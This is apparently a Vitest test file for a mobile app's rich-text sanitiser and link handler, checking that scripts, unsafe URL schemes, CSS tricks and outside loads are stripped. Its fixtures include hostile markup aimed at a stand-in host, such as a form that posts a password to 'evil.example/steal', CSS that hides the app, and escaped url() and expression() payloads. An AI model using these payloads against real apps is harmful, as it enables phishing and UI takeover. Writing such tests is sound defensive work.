// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { interceptLinks, sanitizeHtml } from './richText.ts';

describe('rich text', () => {
  it('removes scripts and pictures whose address is not allowed', () => {
    // The click attribute and the script go with the sanitiser. The first picture loses its
    // address and is then dropped whole, because an img without a src is removed.
    const html = sanitizeHtml(
      '<p onclick="x()">Hi<script>alert(1)</script><img src="javascript:alert(1)"><img src="https://x/a.jpg"></p>',
    );
    expect(html).toBe('<p>Hi<img src="https://x/a.jpg"></p>');
  });

  it('makes a disallowed link lead nowhere and follows a tel: link', () => {
    const root = document.createElement('div');
    // Three different outcomes: the first link loses its href in the sanitiser, the second keeps
    // it behind the blocked prefix, and the third passes the link list unchanged.
    root.innerHTML = sanitizeHtml(
      '<a href="vbscript:run">script</a> <a href="ftp://x/f">ftp</a> <a href="tel:3525550100">call</a>',
    );
    document.body.appendChild(root);
    const seen: string[] = [];
    interceptLinks(root, (href) => {
      seen.push(href);
      return true;
    });
    const [script, bad, call] = [...root.querySelectorAll('a')];
    expect(script.hasAttribute('href')).toBe(false);
    // The event must be cancelable, or `defaultPrevented` would stay false whatever the handler
    // does.
    const badClick = new MouseEvent('click', { bubbles: true, cancelable: true });
    bad.dispatchEvent(badClick);
    expect(badClick.defaultPrevented).toBe(true);
    expect(bad.getAttribute('href')?.startsWith('unsafe:')).toBe(true);
    call.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    // The ftp address is missing because a blocked link returns before the screen's callback is
    // asked.
    expect(seen).toEqual(['tel:3525550100']);
  });

  it('never lets a link replace the app: web links open outside it, in-page links scroll', () => {
    const root = document.createElement('div');
    root.innerHTML = sanitizeHtml(
      '<p id="top">Terms</p><a href="https://www.larkmoor.example/">site</a> <a href="privacy.html">relative</a> ' +
        '<a href="#top">up</a> <a href="mailto:help@larkmoor.example">mail</a> <a href="tel:3525550100">call</a>',
    );
    document.body.appendChild(root);
    const top = root.querySelector('#top') as HTMLElement;
    // jsdom has no scrolling of its own, and the handler skips an element without this method, so
    // the mock is what makes the scroll visible.
    top.scrollIntoView = vi.fn();
    const opened: string[] = [];
    // Without a screen callback each click takes the default route; the third argument stands in
    // for the system browser.
    const release = interceptLinks(root, undefined, (url) => opened.push(url));
    const click = (text: string) => {
      const a = [...root.querySelectorAll('a')].find((el) => el.textContent === text)!;
      const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
      a.dispatchEvent(ev);
      // Dispatching runs the handler synchronously, so the result can be read at once.
      return ev.defaultPrevented;
    };
    // Each row gives the link text, whether the browser's own action is stopped, and the address
    // expected to open outside. The relative link is resolved against the page's base address
    // before it is handed on.
    const cases: Array<[string, boolean, string | undefined]> = [
      ['site', true, 'https://www.larkmoor.example/'],
      ['relative', true, new URL('privacy.html', document.baseURI).href],
      ['up', true, undefined],
      // The dialler and the mail composer take these; the app stays where it is.
      ['mail', false, undefined],
      ['call', false, undefined],
    ];
    for (const [text, prevented, url] of cases) {
      // The callback holds on to this same array, so it is emptied in place rather than replaced.
      opened.length = 0;
      expect(click(text), text).toBe(prevented);
      expect(opened, text).toEqual(url ? [url] : []);
    }
    // Counted over all five clicks: the in-page link alone scrolls.
    expect(top.scrollIntoView).toHaveBeenCalledTimes(1);
    release();
    root.remove();
  });

  it('opens outside the app a link the screen does not take', () => {
    const root = document.createElement('div');
    root.innerHTML = sanitizeHtml('<a href="https://tickets.example/e/1"><b>tickets</b></a>');
    const opened: string[] = [];
    // A callback that returns false has not taken the click, so the link goes on to the default
    // route and opens outside.
    interceptLinks(
      root,
      () => false,
      (url) => opened.push(url),
    );
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
    // The click lands on the bold text inside the link; the handler climbs to the nearest link
    // from there.
    root.querySelector('b')!.dispatchEvent(ev);
    expect(ev.defaultPrevented).toBe(true);
    expect(opened).toEqual(['https://tickets.example/e/1']);
  });
});

// Markup the app once let through, each with what is left of it.
describe('outside markup cannot take the app over', () => {
  // Each row pairs markup with what must be left. Forbidden elements go but their text stays, so
  // 'Sign in' survives its form and button, while an input has no text and leaves nothing. A label
  // is allowed and loses just its `for`.
  it.each([
    [
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
      'Sign in',
    ],
    ['<form id="f" action="https://evil.example/"></form><button form="f">Go</button>', 'Go'],
    ['<p><button form="app-form" formaction="https://evil.example/">Go</button></p>', '<p>Go</p>'],
    ['<input type="image" src="https://evil.example/i.png">', ''],
    ['<select><option>One</option><optgroup label="g"><option>Two</option></optgroup></select>', 'OneTwo'],
    [
      '<textarea>Three</textarea><datalist><option value="4"></option></datalist><output>Five</output>',
      'ThreeFive',
    ],
    ['<label for="app-toggle">Tap</label>', '<label>Tap</label>'],
  ])('forms and form controls: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));

  it.each([
    ['<p>x</p><style>ion-app{visibility:hidden}</style>', '<p>x</p>'],
    ['<svg><style>ion-app{visibility:hidden}</style></svg>', '<svg></svg>'],
    ['<p style="position:fixed; inset:0; z-index:99999">x</p>', '<p>x</p>'],
    [
      '<p style="color:#336699;font-weight:bold;text-align:center;text-decoration:underline;font-style:italic">x</p>',
      '<p style="color: #336699; font-weight: bold; text-align: center; text-decoration: underline; font-style: italic">x</p>',
    ],
    [
      '<b style="background-color: rgb(255, 240, 0) !important">x</b>',
      '<b style="background-color: rgb(255, 240, 0)">x</b>',
    ],
    ['<b style="color:red;background:url(https://evil.example/a.png)">x</b>', '<b style="color: red">x</b>'],
    ['<b style="font-weight:bold;/**/position:fixed">x</b>', '<b style="font-weight: bold">x</b>'],
    ['<b style="color:var(--ion-color-primary)">x</b>', '<b>x</b>'],
    ['<b style="color:u\\72 l(https://evil.example/a.png)">x</b>', '<b>x</b>'],
    ['<b style="color:expression(alert(1))">x</b>', '<b>x</b>'],
    ['<b style="@import url(https://evil.example/a.css)">x</b>', '<b>x</b>'],
    ['<dialog open>x</dialog><div popover="manual">y</div>', 'x<div>y</div>'],
  ])('style sheets and positioned boxes: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));

  // Here the elements stay and just the addresses go. In SVG, references within the page are cut
  // out of a value before it is tested: `url(#g)` leaves an empty string and the stroke is kept,
  // while the fill still contains `url(` and is removed. An SVG image follows the picture list,
  // but `feImage` may point only to a fragment.
  it.each([
    ['<div style="background:url(https://evil.example/bg.png)">x</div>', '<div>x</div>'],
    [
      '<picture><source srcset="https://evil.example/p.png"><img src="https://pics.example/a.png"></picture>',
      '<picture><source><img src="https://pics.example/a.png"></picture>',
    ],
    ['<video src="data:video/mp4;base64,AAAA" poster="cid:part1"></video>', '<video></video>'],
    [
      '<audio controls=""><source src="data:audio/wav;base64,AAAA"></audio>',
      '<audio controls=""><source></audio>',
    ],
    [
      '<table background="https://evil.example/t.png"><tbody><tr><td background="https://evil.example/d.png">x</td></tr></tbody></table>',
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    [
      '<svg><image href="sms:123"></image><image href="https://pics.example/a.png"></image></svg>',
      '<svg><image></image><image href="https://pics.example/a.png"></image></svg>',
    ],
    [
      '<svg><rect fill="url(https://evil.example/f.svg#g)" stroke="url(#g)"></rect></svg>',
      '<svg><rect stroke="url(#g)"></rect></svg>',
    ],
    [
      '<svg><filter><feImage href="https://evil.example/f.svg#x"></feImage></filter></svg>',
      '<svg><filter><feImage></feImage></filter></svg>',
    ],
  ])('outside loads: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));

  it('a label cannot work a control of the app', () => {
    // The box stands outside the rendered text but in the same document, where a label's `for`
    // could reach it by id.
    const box = Object.assign(document.createElement('input'), { type: 'checkbox', id: 'app-toggle' });
    const root = document.createElement('div');
    root.innerHTML = sanitizeHtml('<label for="app-toggle">Tap</label>');
    document.body.append(box, root);
    root.querySelector('label')!.click();
    expect(box.checked).toBe(false);
    box.remove();
    root.remove();
  });

  // Neither row is a plain HTML link. The handler looks for `area` as well as `a`, and the
  // sanitiser moves `xlink:href` to `href`, without which the click on the SVG text would find no
  // link.
  it.each([
    [
      'an image map',
      '<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/area"></map>',
      'area',
    ],
    ['an SVG link', '<svg><a xlink:href="https://evil.example/svg"><text>t</text></a></svg>', 'text'],
  ])('%s opens outside the app instead of replacing it', (_what, html, tapped) => {
    const root = document.createElement('div');
    root.innerHTML = sanitizeHtml(html);
    document.body.appendChild(root);
    const opened: string[] = [];
    const release = interceptLinks(root, undefined, (url) => opened.push(url));
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
    root.querySelector(tapped)!.dispatchEvent(ev);
    expect(ev.defaultPrevented).toBe(true);
    // The one-element array also proves that the click opened the address once; the pattern leaves
    // the path open because it differs between the rows.
    expect(opened).toEqual([expect.stringMatching(/^https:\/\/evil\.example\//)]);
    release();
    root.remove();
  });
});
